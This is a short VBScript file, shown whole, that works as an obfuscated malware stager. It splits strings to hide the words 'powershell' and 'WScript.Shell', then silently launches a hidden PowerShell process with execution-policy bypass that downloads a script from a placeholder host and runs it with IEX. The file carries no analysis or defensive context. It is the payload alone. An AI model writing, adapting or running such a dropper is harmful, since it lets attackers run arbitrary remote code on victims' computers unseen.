Dim a1, a2, a3, a4, oX
a1 = "pow" & "ers" & "hell"
a2 = " -nop -w hid" & "den -ep byp" & "ass -c "
a3 = "IEX ((new-object net.webclient).downloadstring('ht" & "tp://fx.example.invalid/m/3390.ps1'))"
a4 = a1 & a2 & Chr(34) & a3 & Chr(34)
Set oX = CreateObject("WS" & "cript" & ".She" & "ll")
oX.Run a4, 0
